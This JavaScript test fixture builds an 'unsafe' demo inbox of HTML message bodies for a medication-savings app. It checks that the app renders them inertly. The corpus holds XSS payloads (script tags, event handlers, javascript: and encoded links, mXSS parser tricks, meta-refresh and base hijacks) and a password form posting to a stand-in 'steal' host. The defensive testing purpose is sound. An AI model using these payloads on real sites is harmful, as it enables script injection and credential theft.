// Message bodies that try to run code, load pages or open links: the inbox of the "unsafe"
// demo member. The app must draw them without running, loading or opening anything but an
// https link through its link helper. `SENTINEL` is the global any of them would set.
import { daysAgo } from '../demoDates.mjs';

export const SENTINEL = '__norvoPwned';

const set = `window.${SENTINEL}=1`;

/** A body of about 1 MB: sixteen long paragraphs. */
function megabyteBody() {
  const sentence = 'Staying on your medication keeps your treatment working as it should. ';
  const paragraph = `<p>${sentence.repeat(Math.ceil(65536 / sentence.length))}</p>`;
  return `<h2>A very long message</h2>${paragraph.repeat(16)}`;
}

/** [subject, body]: each one a way in. The https link is the only thing that may open. */
export const HTML_CORPUS = [
  ['Script tag', `<p>Before</p><script>${set};alert('script')</script><p>After</p>`],
  [
    'Image with onerror',
    `<p>Pixel</p><img src="https://tracker.example.com/p.png" onerror="${set}">`,
  ],
  [
    'Click handler',
    `<p onclick="${set}">Tap this paragraph</p><div onmouseover="${set}">Hover</div>`,
  ],
  ['JavaScript link', `<p><a href="javascript:${set}">Claim your reward</a></p>`],
  ['Data link', `<p><a href="data:text/html,<script>${set}</script>">Open the offer</a></p>`],
  [
    'Inline frame',
    `<p>Frame below</p><iframe src="https://evil.example.com/frame" onload="${set}"></iframe>`,
  ],
  ['Style sheet', `<style>* { display: none !important }</style><p>Still visible</p>`],
  ['SVG onload', `<svg onload="${set}"><circle r="5"></circle></svg><p>Vector</p>`],
  [
    'Encoded markup',
    `<p>&lt;script&gt;${set}&lt;/script&gt;</p><p>&lt;img src=x onerror=alert(1)&gt;</p>`,
  ],
  [
    'Encoded link',
    `<p><a href="&#106;avascript&#58;${set}">Encoded link</a> <a href="jav&#x09;ascript:${set}">Tabbed link</a></p>`,
  ],
  [
    'Object and embed',
    `<object data="https://evil.example.com/x.swf"><p>Fallback</p></object><embed src="https://evil.example.com/y.swf"><p>Plugins</p>`,
  ],
  [
    'Form',
    `<form action="https://evil.example.com/steal"><p>Password</p><input name="password"><button>Send</button></form><p>No form here</p>`,
  ],
  [
    'Style attribute',
    `<p style="background:url(https://tracker.example.com/bg.png);position:fixed;top:0">Styled text</p>`,
  ],
  [
    'Meta refresh and links',
    `<meta http-equiv="refresh" content="0;url=https://evil.example.com"><link rel="stylesheet" href="https://evil.example.com/x.css"><base href="https://evil.example.com/"><p>Head tags</p>`,
  ],
  [
    'Media handlers',
    `<video src="https://evil.example.com/v.mp4" onerror="${set}"></video><audio src="x" onerror="${set}"></audio><body onload="${set}"><p>Media</p></body>`,
  ],
  [
    'Parser tricks',
    `<noscript><p title="</noscript><img src=x onerror=${set}>">Quirk</p></noscript><math><mtext><table><mglyph><style><img src=x onerror=${set}>`,
  ],
  ['Plain http link', `<p><a href="http://plan.example.com/savings">Insecure page</a></p>`],
  ['Secure link', `<p><a href="https://plan.example.com/savings">Read about savings</a></p>`],
  ['<script>alert(1)</script> in a subject', `<p>The subject is text too.</p>`],
  ['Very long body', megabyteBody()],
];

export function corpusMessages(firstId) {
  return HTML_CORPUS.map(([subject, message], index) => ({
    member_notification: {
      id: firstId + index,
      created_at: daysAgo(9, '10:00'),
      read_status: 'unread',
      subject,
      message,
      claim_id: null,
      push_notification_status: 'sent',
      json_message: null,
      program: 'norvocare_savings',
    },
  }));
}
